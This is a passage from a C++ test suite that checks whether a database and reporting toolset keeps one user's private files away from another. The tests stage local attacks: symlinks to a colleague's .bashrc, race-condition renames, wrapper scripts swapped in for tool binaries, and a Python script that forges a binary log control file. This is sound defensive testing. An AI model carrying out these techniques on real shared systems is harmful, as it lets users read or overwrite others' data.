        EXPECT_HOLDS(page, "Hers");
        EXPECT_EQ(page.find("4711"), page.npos) << page;
    }
    site().run("umount /usr/local/src; rm -r reports/* ../home/carl/custom_xsl");
}

// Ann exchanges the names for as long as the converter works: what it makes goes where her own may go.
TEST_F(rights, a_private_report_becomes_no_open_text_by_the_name_of_another) {
    site().run(R"sh(printf 'leaving, sysname=queue, lpr=true $1, leave\n' >> ../lib/printers
        mv ../bin/xsltpage ../bin/kept; cat > ../bin/xsltpage << 'END'
#!/bin/sh
exchange() (cd $TALVEN/data/reports; mv prices.xml t; mv wages.xml prices.xml; mv t wages.xml)
exchange; $TALVEN/bin/kept "$@"; status=$?; exchange; exit $status
END
        chmod 755 ../bin/xsltpage)sh");
    site().as("carl", R"sh(cd reports; cat > prices.xsl << END
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/">
<html><body><pre><xsl:value-of select="."/></pre></body></html></xsl:template></xsl:stylesheet>
END
        page() { echo "<?xml-stylesheet type='text/xsl' href='prices.xsl'?><report>$1</report>"; }
        page Prices > prices.xml; (umask 077; page 'carl earns 4711' > wages.xml)
        umask 022; { zorprint -t -q prices.xml $PWD/text; zorxmlprint $PWD/prices.xml leaving; } > ~/out 2>&1; true)sh");
    EXPECT_EQ(site().as("ann", "grep -ls earns reports/* ${TMPDIR:-/tmp}/*; true"), "");
    site().run("mv ../bin/kept ../bin/xsltpage; rm -r reports/*");
}

// One that shuts her out may be the last of many.
TEST_F(rights, a_file_server_gives_nobody_fewer_groups_than_he_has) {
    site().run(
        "cp /etc/group ../group.kept; for n in $(seq 7101 7120); do echo g$n:x:$n:ann; done >> /etc/group");
    site().as("carl", "rm -f notes.*; zorspl -b 0 wages");
    site().run("chgrp 7120 notes.*; chmod 606 notes.*");
    site().as("root", "zorserver .");
    const std::string read = "ZORSERVER=localhost zorspl -b 0 read_notes 2>&1; true";
    EXPECT_HOLDS(site().as("bob", read), "carl earns");
    EXPECT_HOLDS(site().as("ann", read), "error 13");
    site().as("root", "zorserver -s");
    site().run("cat ../group.kept > /etc/group; rm notes.*");
}

TEST_F(rights, a_private_report_is_as_private_while_it_waits_for_the_spooler) {
    site().run("printf 'later, sysname=queue, lpr=true $1, leave\n' >> ../lib/printers");
    for (const std::string kind : {" NO-XML", ""}) {
        SCOPED_TRACE(kind);
        site().write_file("../programs/secret.spl", "PROCEDURE main REPORT 'Wages' NO-MESSAGE" + kind +
                                                        " PRINT 'carl earns 4711' END-PROCEDURE");
        EXPECT_EQ(
            site().as(
                "carl",
                R"(umask 022; cd ../programs && zorcmp -ln secret > ~/out 2>&1 && mkdir -p ~/wages && cd ~/wages
            zorspl -b 0 secret > ~/out && chmod 600 * && zorprint $(ls | grep -v xsl) later > ~/out 2>&1
            stat -c %a $(grep -ls earns ${TMPDIR:-/tmp}/*) && rm -r ~/wages $(grep -ls earns ${TMPDIR:-/tmp}/*))"),
            "600\n");
    }
}

TEST_F(rights, whoever_made_a_colleagues_mail_folder_first_reads_no_mail_there) {
    site().run("rm -rf ../diary/ann");
    site().as(
        "bob",
        "umask 0; mkdir $TALVEN/diary/ann; touch $TALVEN/diary/ann/mailbox; ln $TALVEN/diary/ann/mailbox ~");
    site().run("install -d -o ann -m 700 ../diary/ann");
    const auto mail_ann = [] {
        return site().as("ann",
                         "export MAIL=/none/ann; echo My wages | zorsendmail ann > ~/out 2>&1; cat "
                         "$TALVEN/diary/ann/mailbox");
    };
    mail_ann();
    EXPECT_EQ(site().as("bob", "cat ~/mailbox"), "");
    site().run("chown -R ann ../diary/ann");  // to mend it
    EXPECT_HOLDS(mail_ann(), "My wages");
    EXPECT_HOLDS(site().as("bob", "cat ~/mailbox 2>&1; rm ~/mailbox"), "Permission denied");
    site().run("chown root ../diary/ann/mailbox; chmod 666 ../diary/ann/mailbox");  // as a restored one
    EXPECT_HOLDS(mail_ann(), "Status: N\n\nFrom ann");

    // Where everybody may make mailboxes, as here, the same goes for those of the system.
    site().run("mv /var/mail/carl ../kept");
    for (const char* first_line : {"", "Forward to bob", "Reply-To: bob"}) {
        site().as("bob", "echo '" + std::string(first_line) + "' > /var/mail/carl; chmod 666 /var/mail/carl");
        site().as("ann", "echo My wages | zorsendmail carl > ~/out 2>&1; true");
        EXPECT_EQ(site().as("bob", "cat /var/mail/carl /var/mail/bob; rm /var/mail/carl"),
                  first_line + std::string("\n"));
    }
    site().as("ann", "echo My wages | zorsendmail carl > ~/out 2>&1; true");
    EXPECT_EQ(site().run("ls /var/mail/carl 2> /dev/null; mv ../kept /var/mail/carl"), "");
}

// Who has opened a file while all could reads on when it is closed to him.
TEST_F(rights, nobody_opens_a_printed_letter_before_it_is_private) {
    site().as("carl", "{ echo Wages; yes 'carl earns 4711' | head -n 100000; } | zorsendmail carl");
    site().as("ann", R"(rm -f ~/ready ~/held; python3 - > ~/held 2>&1 << END &
import ctypes, os
libc = ctypes.CDLL(None)
made, watch = 0x100, libc.inotify_init()
libc.inotify_add_watch(watch, b'reports', made)
open('../home/ann/ready', 'w')
name = os.read(watch, 4096)[16:].split(b'\0')[0]
print('open' if os.access(b'reports/' + name, os.R_OK) else 'closed')
END)");
    site().wait_until_true("[ -e ../home/ann/ready ]");
    terminal carl = site().at_terminal("carl", "zormail -r");
    carl.wait_for("earns 4711");
    carl.type("p");
    carl.wait_for("Spool file");
    site().wait_until_true("[ -s ../home/ann/held ]");
    EXPECT_EQ(text_of(site().directory / "../home/ann/held"), "closed\n");
    carl.hang_up();
    carl.wait_for_end();
    site().run("rm reports/*; : > /var/mail/carl");
}

TEST_F(rights, a_private_file_that_gets_the_name_of_a_control_file_is_shown_to_nobody) {
    site().as("carl", "rm -f notes.* && zorspl -b 0 noted");
    for (const char* begin : {"yes wages", "head -c 99999 /dev/zero", "cat notes.lok"})
        for (const std::string control : {"notes.lok", "../log/books.lok"}) {
            SCOPED_TRACE(begin + (" " + control));
            site().as("carl",
                      "umask 077; { " + std::string(begin) + " | head -c 99999; echo 'ann 999'; } > wages");
            site().as("ann", "mv -f wages " + control);
            site().as("carl", "zorspl -b 0 read_notes && zorspl -b 0 noted");
            EXPECT_EQ(site().as("ann", "zorspl -b 0 noted > ~/out; grep -c 'ann 999' " + control + "; true"),
                      "0\n");
        }
}

// A job of his that has printed nothing yet.
TEST_F(rights, an_empty_private_file_that_gets_the_name_of_a_control_file_stays_private) {
    for (const char* reader : {"carl", "root"})
        for (const std::string control : {"notes.lok", "../log/books.lok"}) {
            SCOPED_TRACE(reader + (" " + control));
            site().as("carl", "rm -f notes.* && zorspl -b 0 noted");
            site().as(reader, "umask 077; : > job.log");
            site().as("ann", "mv -f job.log " + control);
            EXPECT_EQ(site().as(reader, "exec 3>> " + control + R"(
                for program in read_notes noted; do zorspl -b 0 $program > /dev/null || exit; done
                stat -Lc '%U %a' /proc/self/fd/3)"),
                      reader + std::string(" 600\n"));
            site().as("ann", "zorspl -b 0 noted");
        }
}

TEST_F(rights, a_source_can_be_painted_in_a_folder_where_nothing_can_be_made) {
    site().as("carl", "test -e ../programs/firmO4.dat || zordict create $ZORDICT");
    site().run(
        "mkdir ../sources && printf 'screen one\n\tdisplay \"First\" @2,3\nend_screen\n' > ../sources/a.spl"
        " && chmod 666 ../sources/a.spl");
    const std::string painted = "\tdisplay \"First\" @2,4\nend_screen\n";
    const auto paint = [](const std::string& source) {
        terminal ann = site().at_terminal("ann", "zorpaint -I " + source);
        ann.wait_for("First");
        ann.type("j ZZ");
        EXPECT_EQ(ann.wait_for_end(), 0) << ann.screen();
    };
    paint("../sources/a");
    EXPECT_EQ(
        site().run("tail -n 2 ../sources/*; find ../sources ../home/ann -name '*.pnt*' -o -name '*.kept*'"),
        painted);
    // Or where a colleague has put something in the place of the work copy.
    for (const char* obstacle : {"mkfifo -m 666", "mkdir", "ln -s ~", "install -m 600 /dev/null"}) {
        SCOPED_TRACE(obstacle);
        site().run("sed s/2,4/2,3/ ../sources/a.spl > b.spl; chmod 666 b.spl");
        site().as("bob", std::string(obstacle) + " b.pnt");
        paint("b");
        EXPECT_EQ(site().run("tail -n 2 b.spl; rm -r b.pnt; ls b.*; find ../home/ann -name '*.pnt*'"),
                  painted + "b.spl\n");
    }
    site().run(
        "printf 'screen one\\n\\tdisplay \"First\" @2,3\\nend_screen\\n' > /tmp/b.spl; chmod 666 /tmp/b.spl");
    site().as("bob", "install -m 666 /dev/null /tmp/b.pnt");
    paint("/tmp/b");
    EXPECT_EQ(site().run("tail -n 2 /tmp/b.spl; rm /tmp/b.*; find ../home/ann -name '*.pnt*'"), painted);
    // A private file that she has given its name is no text for those who may read the source.
    site().as(
        "carl",
        "cp b.spl c.spl; chmod 660 c.spl; zordict create his; umask 077; echo 'carl earns 4711' > wages");
    site().as("ann", "mv wages c.pnt");
    terminal carl = site().at_terminal("carl", "sh -c 'ZORDICT=$PWD/his zorpaint -I c'");
    carl.wait_for("First");
    carl.type(" ZZ");
    carl.wait_for_end();
    EXPECT_EQ(site().as("ann", "grep -s 4711 c.*; true"), "");
    EXPECT_EQ(site().as("carl", "cat c.spl.kept; rm -r c.* his*"), "carl earns 4711\n");
}

// Ann puts an open file in the place of a private source while carl paints it.
TEST_F(rights, a_private_source_stays_so_while_its_name_is_another_ones) {
    site().as("carl", R"(zordict create his; umask 077
        printf 'screen one\n display "earns 4711" @2,3\nend_screen\nscreen two\nend_screen\n' > pay.spl)");
    terminal carl = site().at_terminal("carl", "sh -c 'ZORDICT=$PWD/his zorpaint -S pay'");
    carl.wait_for("Unorder");
    site().as("ann", "mv pay.spl kept; touch pay.spl; chmod 666 pay.spl");
    carl.type("s");
    carl.wait_for("OK");
    carl.type("\rp");
    carl.wait_for("earns");
    carl.type("j ZZ");
    carl.wait_for("Unorder");
    EXPECT_EQ(site().as("ann", "grep -ls earns pay.* reports/*; true"), "");
    carl.hang_up();
    carl.wait_for_end();
    EXPECT_EQ(site().as("ann", "grep -ls earns pay.*; true"), "");
    site().run("rm -r pay.* kept his* reports/*");
}

TEST_F(rights, what_is_printed_or_made_of_a_private_source_is_as_private) {
    site().as("carl", R"(zordict create his; mkdir -m 700 ~/own; cd ~/own
        printf 'screen one\n display "earns 4711" @2,3\nend_screen\nscreen two\nend_screen\n' > own.spl; chmod 600 own.spl)");
    terminal units = site().at_terminal("carl", "sh -c 'ZORDICT=$PWD/his zorpaint -S ~/own/own'");
    units.wait_for("Unorder");
    units.type("s");
    units.wait_for("OK");
    units.hang_up();
    units.wait_for_end();
    // Also where she has put files that all can read.
    site().as("ann", "touch made letter; chmod 666 made letter");
    site().as("carl", "zorpp ~/own/own.spl made; echo earns 4711 | zorsendmail carl; zormail -f letter");
    const std::string made = "grep -ls earns made letter reports/*.xml";
    EXPECT_EQ(site().as("ann", made + "; true"), "");
    EXPECT_EQ(site().as("carl", made + " | wc -l; rm -r made letter his* ~/own"), "3\n");
}

// She exchanges the source while it is compiled, and has made the program first at every other try.
TEST_F(rights, a_private_source_gets_into_no_program_that_others_can_read) {
    site().write_file("as", R"(exec setpriv --reuid $1 --regid books --clear-groups \
        sh ../profile $1 "umask 007; $2")");
    EXPECT_EQ(site().run(R"(for call in $(seq 100); do
            sh as ann "echo > hers; [ $((call % 2)) = 0 ] || install -m 775 hers pay.op6"
            sh as carl "echo 'PROCEDURE main MESSAGE \"earns 4711\" END-PROCEDURE' > pay.spl; chmod 600 pay.spl"
            )" meanwhile_path R"( $call pay.spl "sh as ann 'mv hers pay.spl' 2> /dev/null" \
                sh as carl 'zorcmp -ln pay > ~/out 2>&1'
            status=$?
            sh as ann 'grep -s "earns 4711" pay.op6'
            rm -f pay.* hers
            [ $status = 99 ] && [ $call -gt 3 ] && echo all tried && break
        done)"),
              "all tried\n");
    site().run("rm as");
}

TEST_F(rights, a_private_file_shows_nothing_in_place_of_one_of_a_colleagues_three) {
    for (const char* part : {"idx", "dat", "lok"}) {
        SCOPED_TRACE(part);
        site().as("carl", "rm -f notes.*");
        site().as("ann", "rm -rf mine && mkdir mine && zorspl -b 0 noted && mv notes.* mine");
        site().as("carl", "umask 077; zorspl -b 0 wages");
        site().as("ann", "mv -f mine/notes." + std::string(part) + " .");
        site().as("carl", "umask 077; for again in 1 2; do zorspl -b 0 wages > ~/out 2>&1; done; true");
        EXPECT_EQ(site().as("ann", "cat notes.* mine/* 2> ~/out | grep -c earns; true"), "0\n");
    }
    site().as("ann", "rm -rf mine");
    site().as("carl", "rm -f notes.*");
}

TEST_F(rights, private_records_and_definitions_get_into_no_file_that_a_colleague_has_made) {
    site().write_file("../programs/secret.spl", R"(
        FIELD words PIC X(21)
        OBJECT letter TYPE TEXT FILE "letter" RECORD words END-RECORD
        OBJECT pay TYPE INDEXED FILE "pay" RECORD words END-RECORD KEY IS words
        PROCEDURE main
          SET words = "carl earns 4711"
          OPEN letter CREATE PRIVATE ON ERROR MESSAGE str(FILE-STATUS) ELSE INSERT letter END-ON
          OPEN pay CREATE PRIVATE ON ERROR MESSAGE str(FILE-STATUS) ELSE INSERT pay END-ON
        END-PROCEDURE)");
    site().as("carl", "cd ../programs; zorcmp -ln secret; rm -f own*; zordict create own");
    site().as("ann", "zorspl -b 0 secret; chmod 666 letter pay.*; zordict create own");
    EXPECT_EQ(site().as("carl", "zorspl -b 0 secret; rm letter pay.*"), "13\n13\n");
    // She can give his own open files any name.
    for (const std::string mode : {"660", "640"})
        EXPECT_EQ(site().as("carl", "zorspl -b 0 secret; chmod " + mode +
                                        " letter pay.*; zorspl -b 0 secret; rm letter pay.*"),
                  "13\n13\n")
            << mode;
    EXPECT_EQ(site().as("carl", R"(for again in 1 2; do zorspl -b 0 secret; done; grep -c earns letter
        ZORPATH=$PWD/../programs zordict load own ../programs/secret.op6 > ~/out
        grep -l pay ../programs/ownO4.dat ownO4.dat; rm letter pay.* own*.*)"),
              "2\n../programs/ownO4.dat\n");
}

TEST_F(rights, a_forged_log_changes_nothing_that_its_owner_keeps_elsewhere) {
    const std::string notes = "cd ../programs && sed 's,FILE \"notes,FILE \"$PLACE/notes,' ";
    site().as("carl",
              notes + "noted.spl > far.spl && " + notes +
                  "undone.spl > far_undone.spl && sed 's,SET.*$,SET "
                  "words = \"" +
                  first_line +
                  "\" OPEN notes CREATE INSERT notes END-PROCEDURE,' far.spl > "
                  "far_kept.spl && for name in far far_undone far_kept; do zorcmp -ln $name || exit; done");
    site().as("carl", ": > ../log/books; mkdir -m 700 ~/a; PLACE=$HOME/a zorspl -b 0 far_kept");
    const std::string before = text_of(site().directory / "../home/carl/a/notes.dat");
    EXPECT_HOLDS(before, first_line);
    for (const auto& [folder, forged] :
         {std::pair{"aa", "/home/carl/a/"}, {"aaaaaaaaaa", "/data/../home/carl/a/"}}) {
        const std::string name = folder, place = "PLACE=$HOME/" + name;
        site().as("carl", ": > ../log/books");
        site().as("ann", "mkdir ~/" + name + "; " + place + " zorspl -b 0 far");
        kill_at_work("ann", place + " zorspl far_undone");
        site().as("ann", "LC_ALL=C sed s,/home/ann/" + name + "/," + forged +
                             ",g ../log/books > ~/log; cat ~/log > ../log/books");
        EXPECT_HOLDS(site().run("zorroll -c; cat $TALVEN/zorroll.log; rm -f $TALVEN/zorroll.log"),
                     "is private, or of a database with another log");
        EXPECT_EQ(text_of(site().directory / "../home/carl/a/notes.dat"), before) << forged;
    }

    // Nor in a closed folder of the database, in whose place she had put another.
    site().as("carl", ": > ../log/books; mkdir -m 700 private; PLACE=$PWD/private zorspl -b 0 far_kept");
    site().as("ann", "mv private p2; mkdir private; PLACE=$PWD/private zorspl -b 0 far");
    kill_at_work("ann", "PLACE=$PWD/private zorspl far_undone");
    site().as("ann", "rm -r private; mv p2 private");
    EXPECT_HOLDS(site().run("zorroll -c || echo status $?"), "status 1");
    EXPECT_HOLDS(text_of(site().directory / "private/notes.dat"), first_line);

    // Nor by the log that he keeps for himself, when she has put that folder where he was at work.
    site().as("carl", R"(: > ../log/books; umask 077; mkdir ~/own_data && touch ~/own_log && cd ~/own_data
        printf 'logfile=%s\nlogging=yes\n' ~/own_log > .zor_db)");
    site().as("ann", "mkdir place; PLACE=$PWD/place zorspl -b 0 far");
    kill_at_work("carl", "PLACE=$PWD/place sh -c 'cd ~/own_data && exec zorspl far_undone'");
    site().as("ann", "mv place p2; mv private place");
    EXPECT_HOLDS(site().run("zorroll -c || echo status $?"), "status 1");
    EXPECT_HOLDS(text_of(site().directory / "place/notes.dat"), first_line);
    site().as("carl", "rm -r place ~/own_data");

    // Nor by one in a closed folder that was hers until root gave it to him.
    site().as("carl", R"(umask 077; mkdir his && touch his/log && cd his && PLACE=$HOME/a zorspl -b 0 far
        printf 'logfile=%s/log\nlogging=yes\n' $PWD > .zor_db)");
    kill_at_work("carl", "PLACE=$HOME/a sh -c 'cd his && exec zorspl far_undone'");
    EXPECT_HOLDS(site().run("zorroll -c || cat $TALVEN/zorroll.log"), "/home/carl/a/notes' is private");
    site().as("carl", "rm -r his");

    // Nor by one that he has unpacked in his home, where links may lie beside it.
    site().as("carl", R"(umask 077; mkdir ~/own ~/pix; cd ~/own; touch log
        printf 'logfile=log\nlogging=yes\n' | tee .zor_db > ~/pix/.zor_db; PLACE=$HOME/own zorspl -b 0 far_kept
        ln -s ../own/notes.dat ../own/notes.idx ~/pix)");
    site().as("ann", R"(umask 022; mkdir ~/owns; cd ~/owns; touch log
        printf 'logfile=log\nlogging=yes\n' > .zor_db; PLACE=$HOME/owns zorspl -b 0 far)");
    kill_at_work("ann", "PLACE=$HOME/owns sh -c 'cd ~/owns && exec zorspl far_undone'");
    for (const std::string named : {"own", "pix"}) {
        site().run("LC_ALL=C sed s,/home/ann/owns/,/home/carl/" + named +
                   "/,g ../home/ann/owns/log > ../home/carl/pix/log && chown carl ../home/carl/pix/log");
        kill_at_work("carl", "sh -c 'cd ~/pix && exec zorspl waits'");
        EXPECT_HOLDS(site().run("zorroll -c || cat $TALVEN/zorroll.log"),
                     "or of a database with another log");
        EXPECT_HOLDS(text_of(site().directory / "../home/carl/own/notes.dat"), first_line);
    }
    site().as("carl", "rm -r ~/own ~/pix");
    site().run("rm -r ../home/ann/owns");
    site().run(
        ": > $TALVEN/lib/zorutab");  // with a transaction still open: recovery would go on asking for it
}

// The control file of a log tells what was about to be changed where. Hers says that a change of his settings
// got halfway, and what stood there before.
TEST_F(rights, a_control_file_of_hers_changes_no_plain_file_of_his) {
    site().as("carl", "umask 077; printf 'his own settings' > ~/settings; mkdir ~/photos");
    site().as("ann", R"(umask 002; mkdir x; cd x; touch log; printf 'logfile=log\nlogging=yes\n' > .zor_db
        zorspl -b 0 noted; rm notes.*; python3 - << 'END'
import os, struct
log, lok = open('log', 'rb').read(), bytearray(open('log.lok', 'rb').read())
block = lok.index(struct.pack('<Q', 0x7472206C6F670001))
facts = (block + 36 + 22 + 7) & ~7
path = facts + 28
before, records = path + 4096, path + 8192
there, hers = b'his own settings', b'her new settings'
name, bytes_replaced = b'/home/carl/settings', 8
lok[facts:facts + 28] = struct.pack('<IIQQI', bytes_replaced, len(hers), 0, 0, len(name))
lok[path:path + len(name)] = name
lok[before:before + len(hers)] = hers
lok[records:records + len(hers)] = bytes([there[0] ^ 1]) + there[1:]
lok[block + 16:block + 24] = struct.pack('<Q', len(log) | len(hers) << 40 | 1 << 63)
open('log.lok', 'wb').write(lok)
END
        cp log log.lok .zor_db /tmp)");
    site().run("chown carl x; chmod 700 x");  // as a restore closes the old data
    site().as("carl", "cp /tmp/log /tmp/log.lok /tmp/.zor_db ~/photos");
    for (const std::string folder : {"x", "~/photos"}) {
        site().as("carl", "cd " + folder + " && zorspl -b 0 wages 2>&1; true");
        EXPECT_EQ(text_of(site().directory / "../home/carl/settings"), "his own settings") << folder;
    }
    site().as("carl", "rm -r x ~/photos ~/settings");
    site().run("rm /tmp/log /tmp/log.lok /tmp/.zor_db");
}

TEST_F(rights, what_clerks_may_only_read_is_recovered_by_its_owner) {
    site().write_file("../programs/priced.spl", R"(
        FIELD words PIC X(21) price PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        OBJECT prices TYPE ISAM FILE "prices" RECORD price END-RECORD KEY price
        PROCEDURE main
          TRANSACTION BEGIN
          GET notes FIRST LOCK
          SET words = "new"
          UPDATE notes
          GET prices FIRST LOCK
          SET price = "new"
          UPDATE prices
          ACCEPT words @ 3,10 TITLE "Waiting"
        END-PROCEDURE)");
    site().as("carl",
              R"(cd ../programs && zorcmp -ln priced && cd ../data && : > ../log/books && rm -f notes.*
        zorspl -b 0 noted && for part in dat idx; do cp notes.$part prices.$part; done; chmod 640 prices.*)");
    for (const char* program : {"priced", "undone"}) {
        kill_at_work("carl", "zorspl " + std::string(program));
    }
    const auto notes = [] { return text_of(site().directory / "notes.dat"); };
    const auto prices = [] { return text_of(site().directory / "prices.dat"); };
    EXPECT_HOLDS(site().run("zorroll -c || echo status $?"), "data/prices' is closed to some");
    EXPECT_HOLDS(notes(), "new") << "no half of a transaction is undone";
    EXPECT_HOLDS(prices(), "new");

    site().as("carl", "chmod g-w . && echo locked=Repair >> .zor_db");
    terminal carl = site().at_terminal("carl", "zorroll -b");
    confirm_roll_back(carl);
    EXPECT_HOLDS(notes(), open_door);
    EXPECT_HOLDS(prices(), open_door);
    site().as("carl", "sed -i /locked/d .zor_db; chmod g+w .; : > ../log/books; rm -f notes.* prices.*");
}

TEST_F(rights, nobody_reads_in_the_logs_of_tools_what_others_keep_private) {
    site().as("carl", "test -e ../programs/firmO4.dat || zordict create $ZORDICT");
    EXPECT_HOLDS(site().as("carl", "mkdir unlogged; cd unlogged; zorcopy -bY 2>&1; true"),
                 "Log file 'zorcopy.log' created");
    site().run("umask 022; cd $TALVEN && zorroll -c");
    EXPECT_HOLDS(site().as("carl", "cat unlogged/zorcopy.log"), "ZORCOPY LOG FILE");
    EXPECT_EQ(site().as("ann", "cat unlogged/zorcopy.log $TALVEN/zorroll.log 2> ~/out; true"), "");
}

// All who may read the folder see messages and results.
TEST_F(rights, an_enquiry_includes_nothing_that_is_closed_to_its_author) {
    site().as("carl", R"(rm -f ../programs/firm*; zordict create $ZORDICT
        echo earns4711 > ~/wages; chmod 711 ~; chmod 600 ~/wages
        mkdir -m 700 ~/closed; echo earns4711 > ~/closed/open; chmod 644 ~/closed/open)");
    site().as("ann", R"(mkdir asked; cd asked; echo open4711 > shared; mkfifo -m 666 pipe
        touch private; chmod 600 private)");
    site().as("carl", "ln -s $PWD/asked/any.enq ~/closed/");
    site().run(
        "echo board:x:7200:bob >> /etc/group; echo earns4711 > pay; chown carl:board pay; chmod 640 pay");
    const struct {
        std::string included, told, asked = "$PWD/asked/any", author = "ann";
    } cases[] = {
        {"~carl/wages", "include file (closed to others)"},
        {"~carl/none", "include file - "},
        {"~carl/closed/open", "include file (missing, or closed to others)"},
        {"~carl/closed/none", "include file (missing, or closed to others)"},
        {"open", "include file (missing, or closed to others)", "~/closed/any"},
        {"~carl/closed/open", "include file (missing, or closed to others)", "~/closed/any", "carl"},
        {"../pay", "include file (closed to others)"},  // to ann, but not to all
        {"private", "include file (Permission denied)"},
        {"pipe", "Can't open file"},
        {"shared", "open4711"},
    };
    for (const auto& [included, told, asked, author] : cases) {
        SCOPED_TRACE(included);
        site().as(author, R"(cd asked; rm -f any.enq; printf '#include "%s"\n' )" + included +
                              " > any.enq; chmod 644 any.enq");
        const std::string shown =
            site().as("carl", "timeout 60 zorsql -b " + asked + " 2>&1; cat asked/*.err *.err; true");
        EXPECT_HOLDS(shown, told);
        EXPECT_EQ(shown.find("earns"), shown.npos) << shown;
    }

    // Nor does the file of messages show them words of a private text that she has given an enquiry's name.
    for (const std::string compile : {"zorsql -b $PWD/hers", "zorcmp -ln hers"}) {
        site().as("carl", "umask 077; echo earns4711 > hers.enq; cp hers.enq hers.spl");
        EXPECT_HOLDS(site().as("carl", compile + " > ~/out 2>&1; cat hers.err"), "earns4711");
        EXPECT_EQ(site().as("ann", "cat hers.err 2> ~/out; true"), "") << compile;
        site().as("carl", "rm hers.*");
    }

    // Nor in one of hers that he can't replace, or while she exchanges the names.
    site().run(R"sh(install -d -m 1777 ../free; mv ../bin/zorpp ../bin/kept; cat > ../bin/zorpp << 'END'
#!/bin/sh
case $PWD in */data) for type in enq spl; do mv hers.$type t; mv his.$type hers.$type; mv t his.$type; done;; esac
exec $TALVEN/bin/kept "$@"
END
        chmod 755 ../bin/zorpp)sh");
    for (const std::string compile : {"zorsql -b $PWD/hers", "zorcmp -ln hers"}) {
        const std::string write = "(umask 077; echo earns4711 > hers.enq; cp hers.enq hers.spl); ";
        site().as("ann", "cd ../free; touch hers.err; chmod 666 hers.err");
        EXPECT_HOLDS(site().as("carl", "cd ../free; " + write + compile + " 2>&1; true"), "earns4711");
        EXPECT_EQ(site().as("ann", "cat ../free/hers.err; rm ../free/hers.err"), "") << compile;
        site().as("carl",
                  write +
                      "for type in enq spl; do mv hers.$type his.$type; echo Prices > hers.$type; done; " +
                      compile + " > ~/out 2>&1; true");
        EXPECT_EQ(site().as("ann", "grep -ls 4711 hers.err; true"), "") << compile;
        site().as("carl", "rm -f hers.* his.*");
    }
    site().run("rm -r ../free; mv ../bin/kept ../bin/zorpp");

    // In a folder of his own that may have been hers until root's `chown -R`.
    site().as("carl",
              R"(mkdir -m 755 his; printf '#include "%s"\n' ~/wages > his/any.enq; chmod 644 his/any.enq)");
    EXPECT_HOLDS(site().as("carl", "zorsql -b $PWD/his/any 2>&1; cat his/*.err; true"),
                 "include file (closed to others)");

    // Carl's own file is another's work where the group that is called like him is also everybody's first.
    site().run("sed /^board/d /etc/group > ../before; { echo carl:x:7000:; cat ../before; } > /etc/group");
    site().as("carl", "echo select > own.enq; chmod 660 own.enq");
    site().as("ann", R"(printf '#include "%s"\n' ~carl/wages >> own.enq)");
    EXPECT_HOLDS(site().as("carl", "zorsql -b $PWD/own 2>&1; cat *.err; true"),
                 "include file (closed to others)");
    site().run("cat ../before > /etc/group");
    site().as("carl", "rm -rf asked his pay ~/closed own.enq *.err");
}

TEST_F(rights, a_plain_file_can_be_read_without_the_right_to_write) {
    for (const std::string type : {"TEXT", "CSV", "SEQUENTIAL"}) {
        SCOPED_TRACE(type);
        write_list_program(type);
        site().as("carl", "printf 'old\n' > list && chmod 640 list");
        const std::string told = site().as("ann", "zorspl -b 0 add_line 2>&1; true");
        EXPECT_HOLDS(told, "old");
        EXPECT_HOLDS(told, "error 13");
        EXPECT_EQ(text_of(site().directory / "list"), "old\n");

        // Nobody would write into this pipe.
        site().as("ann", "rm list && mkfifo -m 666 list");
        EXPECT_HOLDS(site().as("carl", "timeout 60 zorspl -b 0 add_line 2>&1; rm list"), "error 13");
    }
}

TEST_F(rights, nobody_writes_a_plain_file_through_the_link_of_another) {
    for (const std::string type : {"TEXT", "CSV", "SEQUENTIAL"}) {
        SCOPED_TRACE(type);
        write_list_program(type);
        site().as("carl", "printf 'old\n' > ~/.bashrc");
        site().as("ann", "ln -sf ~carl/.bashrc list");
        EXPECT_HOLDS(site().as("carl", "zorspl -b 0 add_line 2>&1; cat ~/.bashrc"), "error 13");
        EXPECT_EQ(site().as("carl", "cat ~/.bashrc"), "old\n");
        site().run("ln -sf ../home/carl/.bashrc list");
        EXPECT_HOLDS(site().as("carl", "zorspl -b 0 add_line; cat ~/.bashrc"), "new");
    }
}

TEST_F(rights, nobody_makes_or_removes_anything_through_the_link_of_another) {
    site().write_file("../programs/clears.spl", R"(
        OBJECT list TYPE TEXT FILE "sub/list" RECORD word PIC X(3) END-RECORD
        OBJECT notes TYPE ISAM FILE "sub/notes" RECORD size PIC 999 END-RECORD KEY size
        OBJECT stream TYPE PIPE FILE "sub/list" RECORD byte PIC X END-RECORD
        PROCEDURE main
          MESSAGE str(cd("sub")) str(local-cd("sub"))
          MESSAGE str(mk-dir("sub/new")) " " str(rm-dir("sub/old/"))
          OPEN stream TRUNCATE PERMANENT ON ERROR MESSAGE "pipe" END-ON
          CLOSE notes AND REMOVE ON ERROR MESSAGE "notes" END-ON
          CLOSE list AND REMOVE ON ERROR MESSAGE "list" END-ON
          MESSAGE str(mail_start(" ")) str(mail_attach("sub/list", " ", 0, 0, 1)) str(mail_start(" "))
        END-PROCEDURE)");
    site().as("carl", R"(cd ../programs && zorcmp -ln clears
        mkdir -p ~/own/old && touch ~/own/list ~/own/notes.dat)");
    site().as("ann", "ln -s ~carl/own sub");
    EXPECT_EQ(site().as("carl", "zorspl -b 0 clears 2>&1; ls ~/own"),
              "00\n13 13\npipe\nnotes\nlist\n111\nlist\nnotes.dat\nold\n");
    EXPECT_HOLDS(site().as("carl", "REPORTDIR=sub zorprint -p 2>&1; true"), "'sub' (errno=13)");
}

// On the mirror, the folder that is ann's on the master is the super-user's.
TEST_F(rights, a_mirror_changes_only_what_the_owner_of_the_database_may_change) {
    site().as("carl", "rm -f notes.* list && : > ../log/books");
    site().run(
        "echo carl:x:7300: >> /etc/group; cp -a . ../mirror && mkdir ../closed && install -d -o carl -g carl "
        "../mirror_log ../yard && install -d -o carl -g books ../own ../hall ../nook");
    for (const auto& [program, file] : {std::pair{"door", "ann/door"},
                                        {"sill", "carl/sill"},
                                        {"seat", "../own/seat"},
                                        {"hall", "../hall/hall"},
                                        {"yard", "../yard/yard"},
                                        {"nook", "../nook/nook"}}) {
        shared_site->write_file(
            "../programs/" + std::string(program) + ".spl", R"(
            FIELD word PIC X(4)
            OBJECT door TYPE TEXT FILE ")" + (site().directory / "../home" / file).string() +
                                                                R"(" RECORD word END-RECORD
            PROCEDURE main SET word = "open" OPEN door CREATE INSERT door END-PROCEDURE)");
        site().as("carl", "cd ../programs && zorcmp -ln " + std::string(program));
    }
    // On the master, where ann may say what is so.
